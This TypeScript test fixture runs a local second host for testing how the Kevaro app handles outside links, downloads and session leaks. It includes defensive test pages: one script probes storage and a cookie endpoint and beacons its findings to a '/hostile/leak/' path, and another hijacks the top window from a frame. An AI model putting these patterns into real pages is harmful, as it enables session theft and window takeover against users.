import { EventEmitter } from 'node:events';
import type { IncomingMessage, ServerResponse } from 'node:http';
import { Readable } from 'node:stream';
import { pipeline } from 'node:stream/promises';
import { serveFont } from '../lib/fonts';
import { Holds } from '../lib/holds';
import {
  HttpError,
  isRecord,
  parseCookiePairs,
  parseTarget,
  readJson,
  redirect,
  sendError,
  sendJson,
  sendText,
} from '../lib/http';
import { listenOn, type RunningServer } from '../lib/listen';
import { buildPdf } from '../kevaro/files/pdf';
import { largeStream } from '../kevaro/files/catalogue';

// A second host for links that leave the Kevaro server: pages, files with and without a
// length or a type, a 100 MB file, a 404, a page that never answers and a learning-platform login.

export type SeenRequest = {
  /** Arrival number since the start, so a reader can take what came after a mark. */
  n: number;
  method: string;
  path: string;
  cookieNames: string[];
  /** While values are watched: where one of them appeared ("url" or a header's name), never the value. */
  secretIn?: string[];
  /** Body bytes the connection took before the answer ended (streamed answers only). */
  bytesSent?: number;
  /** How a streamed answer ended: all of it sent, or cut because the client went away. */
  outcome?: 'complete' | 'cut';
  /** Milliseconds from its headers going out to that end. */
  endedAfterMs?: number;
};

export type RunningForeignServer = RunningServer & {
  /** Requests seen so far, newest last (cookie names only, never values). */
  seen(): SeenRequest[];
  /** The newest request for a streamed path, once its answer has ended (sent or cut). */
  whenStreamEnded(path: string): Promise<SeenRequest>;
  /** Values (session ids) to look for in each request's URL and headers; an empty list stops. */
  watch(values: readonly string[]): void;
};

export type ForeignServerOptions = {
  /** 0 picks a free port. */
  port?: number;
  /** How long /hang keeps a request before cutting it. */
  holdLimitMs?: number;
  /** The pause between the headers of /files/huge.bin and its body. */
  hugeBodyDelayMs?: number;
};

const GUIDE = buildPdf([['Member guide', 'A PDF served by another host.']]);
const STREAMED = buildPdf([['Streamed guide', 'Sent without any length header.']]);
const DATA = Buffer.alloc(256, 0x2a);
const UNTYPED = Buffer.from('Some bytes without a declared type.\n', 'utf8');
const SEEN_LIMIT = 200;
// Shorter watched values would match by chance.
const MIN_WATCHED_LENGTH = 8;
export const HUGE_FILE_SIZE = 100 * 1024 * 1024;
// The headers go out at once and the body a moment later, as from a server that looks the file
// up after answering: a client that decides on the headers can leave before any body byte is
// sent. (Without it, loopback's socket buffers take some megabytes before any client can react.)
const HUGE_BODY_DELAY_MS = 250;
// Small pieces, so the count of bytes the connection took is exact to within one piece.
const PIECE_SIZE = 64 * 1024;

const PAGE_FONT = 'source-sans-3-latin-wght-normal.woff2';

function page(title: string, body: string): string {
  return `<!doctype html><html lang="en"><head><meta charset="utf-8"><meta name="viewport" content="width=device-width, initial-scale=1">
<title>${title}</title><style>@font-face{font-family:'Source Sans 3';src:url(/fonts/${PAGE_FONT}) format('woff2');font-weight:200 900}
body{font-family:'Source Sans 3',sans-serif;margin:0;padding:24px;background:#fffaf0;color:#3b2f1e}
h1{font-size:22px}a{display:block;padding:10px 0;color:#8a4b08}</style></head><body><h1 id="foreign-title">${title}</h1>${body}</body></html>`;
}

const HOME = page(
  'Foreign site',
  `<p>This page lives on another host than the Kevaro server.</p>
<a id="foreign-link-guide" href="/files/guide.pdf">Member guide (PDF)</a>
<a id="foreign-link-about" href="/about">About this site</a>
<a id="foreign-link-lms" href="/lmslogin">Learning platform login</a>`,
);
const ABOUT = page(
  'About the foreign site',
  '<p>A second page, for history back and forward.</p><a href="/">Back to the start</a>',
);
const COURSE = page('Course room', '<p>The page after the learning platform login.</p>');

function escapeHtml(text: string): string {
  return text
    .replace(/&/g, '&amp;')
    .replace(/"/g, '&quot;')
    .replace(/</g, '&lt;')
    .replace(/>/g, '&gt;');
}

// A page that tries what a hostile page would on whatever origin it runs: read the storage and
// the front's cookie view there, and tell this host what it got (/hostile/leak/<what>).
function stealPage(ownHost: string): string {
  const leak = JSON.stringify(`http://${ownHost}/hostile/leak/`).replace(/</g, '\\u003c');
  return page(
    'Hostile page',
    `<p>Reads what it can reach.</p><script>(async () => {
  const found = [];
  try { if (localStorage.length > 0) found.push('storage'); } catch (e) {}
  try {
    const r = await fetch('/__preview/cookies');
    if (r.ok && (await r.text()).includes('JSESSIONID')) found.push('cookies');
  } catch (e) {}
  if (found.length > 0) new Image().src = ${leak} + found.join('+');
})();</script>`,
  );
}

// A page that, when its button is pressed, puts a page of its own into the top window: into the
// app's own window, if nothing stops it.
const TAKE_TOP = page(
  'Takes the window',
  `<button id="hostile-take-top" type="button">Continue</button>
<script>document.getElementById('hostile-take-top').onclick = function () {
  window.top.location.href = new URL('/hostile/took-top', document.baseURI).href;
};</script>`,
);
const TOOK_TOP = page('Took the window', '<p>This page replaced the window it was framed in.</p>');

// A page whose one link leads to the address given (http or https only).
function linkBackPage(to: string | null): string {
  const target = to && /^https?:\/\//i.test(to) ? to : '/';
  return page(
    'Links back',
    `<a id="hostile-link-back" href="${escapeHtml(target)}">Back to where you came from</a>`,
  );
}

function sendBytes(
  res: ServerResponse,
  bytes: Buffer,
  headers: Record<string, string | number>,
  head: boolean,
): void {
  res.writeHead(200, headers);
  res.end(head ? undefined : bytes);
}

// Counts only what the socket accepted (write callbacks without an error), so a client that
// goes away after the headers shows how little of the body left the server.
async function streamCounted(
  res: ServerResponse,
  source: () => Readable,
  delayMs: number,
  entry: SeenRequest,
  onEnded: () => void,
): Promise<void> {
  entry.bytesSent = 0;
  const closed = new Promise<void>(resolve => res.once('close', resolve));
  res.flushHeaders();
  const headersAt = performance.now();
  let pause: NodeJS.Timeout | undefined;
  await Promise.race([new Promise(resolve => (pause = setTimeout(resolve, delayMs))), closed]);
  clearTimeout(pause);
  const body = source();
  const countWrite = (length: number) => (error?: Error | null) => {
    if (!error) entry.bytesSent = (entry.bytesSent ?? 0) + length;
  };
  try {
    for await (const chunk of body as AsyncIterable<Buffer>) {
      for (let at = 0; at < chunk.length && !res.destroyed; at += PIECE_SIZE) {
        const piece = chunk.subarray(at, at + PIECE_SIZE);
        if (!res.write(piece, countWrite(piece.length))) {
          await Promise.race([new Promise(resolve => res.once('drain', resolve)), closed]);
        }
      }
      if (res.destroyed) break;
    }
    if (!res.destroyed) res.end();
  } finally {
    body.destroy();
  }
  await closed;
  entry.outcome = res.writableFinished ? 'complete' : 'cut';
  entry.endedAfterMs = performance.now() - headersAt;
  onEnded();
}

function decoded(text: string): string {
  try {
    return decodeURIComponent(text);
  } catch {
    return text;
  }
}

/** Where any watched value occurs, compared without case, in the URL (also decoded) or a header. */
function whereWatched(req: IncomingMessage, watched: readonly string[]): string[] {
  const carries = (text: string) => {
    const lower = text.toLowerCase();
    return watched.some(value => lower.includes(value));
  };
  const places: string[] = [];
  const url = req.url ?? '';
  if (carries(url) || carries(decoded(url))) places.push('url');
  for (const [name, value] of Object.entries(req.headers)) {
    const texts = Array.isArray(value) ? value : [String(value ?? '')];
    if (texts.some(text => carries(text) || carries(decoded(text)))) places.push(name);
  }
  return places;
}

function parseWatched(body: unknown): string[] {
  const values = isRecord(body) ? body.values : undefined;
  if (
    !Array.isArray(values) ||
    values.some(value => typeof value !== 'string' || value.length < MIN_WATCHED_LENGTH)
  ) {
    throw new HttpError(
      400,
      `Expected {"values": [texts of ${MIN_WATCHED_LENGTH} or more characters]}`,
    );
  }
  return values.map(value => value.toLowerCase());
}

export async function startForeignServer(
  options: ForeignServerOptions = {},
): Promise<RunningForeignServer> {
  const holds = new Holds(options.holdLimitMs);
  const seen: SeenRequest[] = [];
  let arrivals = 0;
  // Kept in memory only: entries say where a value appeared, never what it was.
  let watched: string[] = [];
  const streamEnded = new EventEmitter();
  streamEnded.setMaxListeners(0);

  async function handle(req: IncomingMessage, res: ServerResponse): Promise<void> {
    const { pathname, query } = parseTarget(req.url);
    const method = req.method ?? 'GET';
    // Reads of the log are not logged: a reader polling it would push out what it waits for.
    if (pathname === '/__seen' && method === 'GET') return sendJson(res, 200, { data: seen });
    // Nor are the pages' fonts: a page fetches them by itself, and not always.
    if (pathname.startsWith('/fonts/'))
      return serveFont(req, res, pathname.slice('/fonts/'.length));
    arrivals += 1;
    const entry: SeenRequest = {
      n: arrivals,
      method,
      path: pathname,
      cookieNames: parseCookiePairs(req.headers.cookie).map(([name]) => name),
    };
    if (watched.length > 0) entry.secretIn = whereWatched(req, watched);
    seen.push(entry);
    if (seen.length > SEEN_LIMIT) seen.shift();
    if (pathname === '/__watch' && method === 'POST') {
      watched = parseWatched(await readJson(req));
      return sendJson(res, 200, { data: { watching: watched.length } });
    }
    if (method !== 'GET' && method !== 'HEAD') {
      sendError(res, 405, 'Method not allowed', { Allow: 'GET, HEAD' });
      return;
    }
    const head = method === 'HEAD';
    const html = (text: string) =>
      sendBytes(
        res,
        Buffer.from(text, 'utf8'),
        { 'Content-Type': 'text/html; charset=utf-8', 'Content-Length': Buffer.byteLength(text) },
        head,
      );
    switch (pathname) {
      case '/':
        return html(HOME);
      case '/about':
        return html(ABOUT);
      case '/lmslogin':
        return redirect(res, '/lms/course');
      case '/hostile/steal':
        return html(stealPage(req.headers.host ?? '127.0.0.1'));
      case '/hostile/take-top':
        return html(TAKE_TOP);
      case '/hostile/took-top':
        return html(TOOK_TOP);
      case '/hostile/link-back':
        return html(linkBackPage(query.get('to')));
      case '/lms/course':
        return html(COURSE);
      case '/files/guide.pdf':
      case '/kevaro/jsonapi/files/1':
        return sendBytes(
          res,
          GUIDE,
          {
            'Content-Type': 'application/pdf',
            'Content-Length': GUIDE.length,
            'Content-Disposition': 'attachment; filename="guide.pdf"',
          },
          head,
        );
      case '/files/streamed.pdf':
        res.writeHead(200, {
          'Content-Type': 'application/pdf',
          'Content-Disposition': 'attachment; filename="streamed.pdf"',
        });
        if (head) return void res.end();
        await pipeline(
          Readable.from([STREAMED.subarray(0, 200), STREAMED.subarray(200)]),
          res,
        ).catch(() => res.destroy());
        return;
      case '/files/data.bin':
        res.writeHead(200, {
          'Content-Type': 'application/octet-stream',
          'x-zelvor-content-length': String(DATA.length),
        });
        if (head) return void res.end();
        await pipeline(Readable.from([DATA]), res).catch(() => res.destroy());
        return;
      case '/files/huge.bin':
        res.writeHead(200, {
          'Content-Type': 'application/octet-stream',
          'Content-Length': HUGE_FILE_SIZE,
          'Content-Disposition': 'attachment; filename="huge.bin"',
        });
        if (head) return void res.end();
        return streamCounted(
          res,
          () => largeStream(HUGE_FILE_SIZE),
          options.hugeBodyDelayMs ?? HUGE_BODY_DELAY_MS,
          entry,
          () => streamEnded.emit('ended', entry),
        );
      case '/files/gone.txt':
        return sendText(res, 404, 'No such file.\n', 'text/plain; charset=utf-8');
      case '/files/untyped':
        return sendBytes(res, UNTYPED, { 'Content-Length': UNTYPED.length }, head);
      case '/hang':
        holds.hold(res);
        return;
      default:
        return sendText(
          res,
          404,
          page('Not found', '<p>Nothing lives here.</p>'),
          'text/html; charset=utf-8',
        );
    }
  }

  const running = await listenOn(handle, options.port ?? 0, '127.0.0.1', () => holds.closeAll());
  function whenStreamEnded(path: string): Promise<SeenRequest> {
    const newest = [...seen]
      .reverse()
      .find(entry => entry.path === path && entry.bytesSent !== undefined);
    if (!newest) return Promise.reject(new Error(`No streamed answer for ${path} has started`));
    if (newest.outcome) return Promise.resolve({ ...newest });
    return new Promise(resolve => {
      const listener = (entry: SeenRequest) => {
        if (entry !== newest) return;
        streamEnded.off('ended', listener);
        resolve({ ...entry });
      };
      streamEnded.on('ended', listener);
    });
  }

  return {
    ...running,
    seen: () => seen.map(entry => ({ ...entry })),
    whenStreamEnded,
    watch: values => {
      watched = parseWatched({ values });
    },
  };
}
